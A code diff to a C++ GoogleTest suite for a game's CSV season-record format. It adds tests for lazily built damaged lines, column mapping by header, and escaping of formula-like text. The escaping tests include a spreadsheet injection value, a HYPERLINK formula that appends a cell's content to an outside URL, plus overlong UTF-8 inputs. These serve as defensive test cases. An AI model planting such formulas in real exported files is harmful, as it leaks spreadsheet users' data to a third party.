@@ -6,7 +6,9 @@
 
 #include <gtest/gtest.h>
 
+#include <map>
 #include <optional>
+#include <stdexcept>
 #include <string>
 #include <vector>
 
@@ -33,9 +35,11 @@ TEST(SeasonLine, IsTheDocumentedColumns)
 
 TEST(SeasonLine, TheHeaderIsNoSeason) { EXPECT_EQ(ParseSeasonLine(SeasonHeaderLine()), std::nullopt); }
 
+// Each row makes its line inside the test, so that a fault in the line's writing fails that row
+// instead of the whole program before any test runs.
 struct DamagedLine {
     std::string label;
-    std::string line;
+    std::string (*line)();
 };
 
 void PrintTo(const DamagedLine& damaged, std::ostream* out) { *out << damaged.label; }
@@ -44,30 +48,117 @@ std::string Sample() { return SeasonLine(SampleSeason(77)); }
 
 std::string Replaced(std::string line, const std::string& from, const std::string& to)
 {
-    return line.replace(line.find(from), from.size(), to);
+    const std::size_t at = line.find(from);
+    if (at == std::string::npos) {
+        throw std::invalid_argument("the sample line has no \"" + from + "\"");
+    }
+    return line.replace(at, from.size(), to);
 }
 
 class DamagedSeasonLine : public ::testing::TestWithParam<DamagedLine> { };
 
-TEST_P(DamagedSeasonLine, IsNoSeason) { EXPECT_EQ(ParseSeasonLine(GetParam().line), std::nullopt); }
+TEST_P(DamagedSeasonLine, IsNoSeason) { EXPECT_EQ(ParseSeasonLine(GetParam().line()), std::nullopt); }
 
 INSTANTIATE_TEST_SUITE_P(Lines, DamagedSeasonLine,
-    ::testing::Values(DamagedLine {"Empty", ""},
-        DamagedLine {"OneColumnShort", Replaced(Sample(), ",Žurka", "")},
-        DamagedLine {"OneColumnMore", Sample() + ",7"},
-        DamagedLine {"RatingNotANumber", Replaced(Sample(), ",77,", ",7x,")},
-        DamagedLine {"RatingTooLarge", Replaced(Sample(), ",77,", ",99999999999,")},
-        DamagedLine {"RankBeyondTen", Replaced(Sample(), ",77,3,", ",77,11,")},
-        DamagedLine {"NegativeCrimes", Replaced(Sample(), ",140,", ",-140,")},
-        DamagedLine {"NewLeaderNotAFlag", Replaced(Sample(), ",1,1,1,5:", ",1,1,yes,5:")},
-        DamagedLine {"DateWithoutYear", Replaced(Sample(), "2026-12-16T", "12-16T")},
-        DamagedLine {"DayMarkShort", Replaced(Sample(), "-3:40:1:1", "-3:40:1")},
-        DamagedLine {"DayMarkRankZero", Replaced(Sample(), "-3:40:1:1", "-3:40:0:1")},
-        DamagedLine {"EmptyDay", Replaced(Sample(), ";-3:40:1:1;", ";;")},
-        DamagedLine {"OpenQuote", Replaced(Sample(), ",Žurka,", ",\"Žurka,")},
-        DamagedLine {"InvalidUtf8", Replaced(Sample(), "Žurka", "\xC5\x28urka")},
-        DamagedLine {"OverlongUtf8", Replaced(Sample(), "Žurka", "\xC0\xAFurka")}),
+    ::testing::Values(DamagedLine {"Empty", [] { return std::string(); }},
+        DamagedLine {"OneColumnShort", [] { return Replaced(Sample(), ",Žurka", ""); }},
+        DamagedLine {"OneColumnMore", [] { return Sample() + ",7"; }},
+        DamagedLine {"RatingNotANumber", [] { return Replaced(Sample(), ",77,", ",7x,"); }},
+        DamagedLine {"RatingTooLarge", [] { return Replaced(Sample(), ",77,", ",99999999999,"); }},
+        DamagedLine {"RankBeyondTen", [] { return Replaced(Sample(), ",77,3,", ",77,11,"); }},
+        DamagedLine {"NegativeCrimes", [] { return Replaced(Sample(), ",140,", ",-140,"); }},
+        DamagedLine {"NewLeaderNotAFlag", [] { return Replaced(Sample(), ",1,1,1,5:", ",1,1,yes,5:"); }},
+        DamagedLine {"DateWithoutYear", [] { return Replaced(Sample(), "2026-12-16T", "12-16T"); }},
+        DamagedLine {"DayMarkShort", [] { return Replaced(Sample(), "-3:40:1:1", "-3:40:1"); }},
+        DamagedLine {"DayMarkRankZero", [] { return Replaced(Sample(), "-3:40:1:1", "-3:40:0:1"); }},
+        DamagedLine {"EmptyDay", [] { return Replaced(Sample(), ";-3:40:1:1;", ";;"); }},
+        DamagedLine {"OpenQuote", [] { return Replaced(Sample(), ",Žurka,", ",\"Žurka,"); }},
+        DamagedLine {"InvalidUtf8", [] { return Replaced(Sample(), "Žurka", "\xC5\x28urka"); }},
+        DamagedLine {"OverlongUtf8", [] { return Replaced(Sample(), "Žurka", "\xC0\xAFurka"); }}),
     [](const auto& info) { return testing::TestName(info.param.label); });
+
+// A text from another's file (a catalogue's rank title, say) that a spreadsheet would run.
+class FormulaText : public ::testing::TestWithParam<std::string> { };
+
+TEST_P(FormulaText, IsWrittenAsTextAndReadBackAsItWas)
+{
+    SeasonRecord season = SampleSeason(-5);
+    season.name = GetParam();
+    season.age = GetParam();
+    season.nickname = GetParam();
+    season.finalRankTitle = GetParam();
+    const std::string line = SeasonLine(season);
+    const std::vector<std::string> cells = SplitCsvFields(line).value_or(std::vector<std::string> {});
+    ASSERT_EQ(cells.size(), 15U);
+    for (const std::size_t text : {1U, 2U, 3U, 6U}) {
+        EXPECT_EQ(cells[text], "'" + GetParam()) << "column " << text;
+    }
+    EXPECT_EQ(cells[4], "-5");
+    EXPECT_EQ(ParseSeasonLine(line), season);
+}
+
+INSTANTIATE_TEST_SUITE_P(Texts, FormulaText,
+    ::testing::Values("=HYPERLINK(\"http://x.lv/\"&B2,\"Atmarozs\")", "+1", "-2+3", "@SUM(A1:A2)", "\tJānis",
+        "'", "'Jānis", "'=1"),
+    [](const auto& info) { return testing::TestName(info.param); });
+
+TEST(SeasonLine, KeepsNumbersAndPlainTextsAsTheyAre)
+{
+    SeasonRecord season = SampleSeason(-5);
+    season.money = -20;
+    season.timeline = {{-5, -20, 1, 0}};
+    season.name = "Jānis-2=3";
+    const std::vector<std::string> cells
+        = SplitCsvFields(SeasonLine(season)).value_or(std::vector<std::string> {});
+    ASSERT_EQ(cells.size(), 15U);
+    EXPECT_EQ(cells[1], "Jānis-2=3");
+    EXPECT_EQ(cells[4], "-5");
+    EXPECT_EQ(cells[8], "-20");
+    EXPECT_EQ(cells[14], "'-5:-20:1:0");
+    EXPECT_EQ(ParseSeasonLine(SeasonLine(season)), season);
+}
+
+TEST(SeasonColumns, ReadsTheColumnsByTheirNamesAndKeepsOthers)
+{
+    const auto columns = SeasonColumns::FromHeader(
+        "nickname,piezīmes,timeline,rating,ended,name,age,final_rank,final_rank_title,highest_rank,money,"
+        "crimes,arrests,bribes_paid,bribes_refused,new_leader");
+    ASSERT_TRUE(columns);
+    EXPECT_TRUE(columns->HoldsAllOurs());
+    const std::string line = "Žurka,\"laba, ļoti\",5:40:1:0,77,2026-12-16T20:06:38Z,Jānis,25,3,Kabatzaglis,4,"
+                             "1234,140,2,1,1,1";
+    const std::optional<SeasonRecord> season = columns->Parse(line);
+    ASSERT_TRUE(season);
+    EXPECT_EQ(season->nickname, "Žurka");
+    EXPECT_EQ(season->rating, 77);
+    EXPECT_EQ(season->timeline, (std::vector<DayMark> {{5, 40, 1, 0}}));
+    EXPECT_EQ(season->otherColumns, (std::map<std::string, std::string> {{"piezīmes", "laba, ļoti"}}));
+    EXPECT_EQ(columns->Line(*season), line);
+}
+
+TEST(SeasonColumns, TakesAMissingColumnAsUnknown)
+{
+    const auto columns = SeasonColumns::FromHeader("ended,nickname,rating");
+    ASSERT_TRUE(columns);
+    EXPECT_FALSE(columns->HoldsAllOurs());
+    const std::optional<SeasonRecord> season = columns->Parse("2026-12-16T20:06:38Z,Žurka,77");
+    ASSERT_TRUE(season);
+    EXPECT_EQ(season->rating, 77);
+    EXPECT_EQ(season->finalRank, 0);
+    EXPECT_TRUE(season->timeline.empty());
+    const SeasonColumns all = columns->WithOursAdded();
+    EXPECT_TRUE(all.HoldsAllOurs());
+    EXPECT_EQ(all.Parse(all.Line(*season)), season);
+}
+
+class UnreadableHeader : public ::testing::TestWithParam<std::string> { };
+
+TEST_P(UnreadableHeader, IsNoHeader) { EXPECT_EQ(SeasonColumns::FromHeader(GetParam()), std::nullopt); }
+
+INSTANTIATE_TEST_SUITE_P(Lines, UnreadableHeader,
+    ::testing::Values(
+        "", "a,b,c", "rating,rating", "\"rating", "r\xE2ting,name", "2026-12-16T20:06:38Z,Jānis,25,Žurka,77"),
+    [](const auto& info) { return testing::TestName(info.param); });
 
 struct TimeCase {
     std::string text;
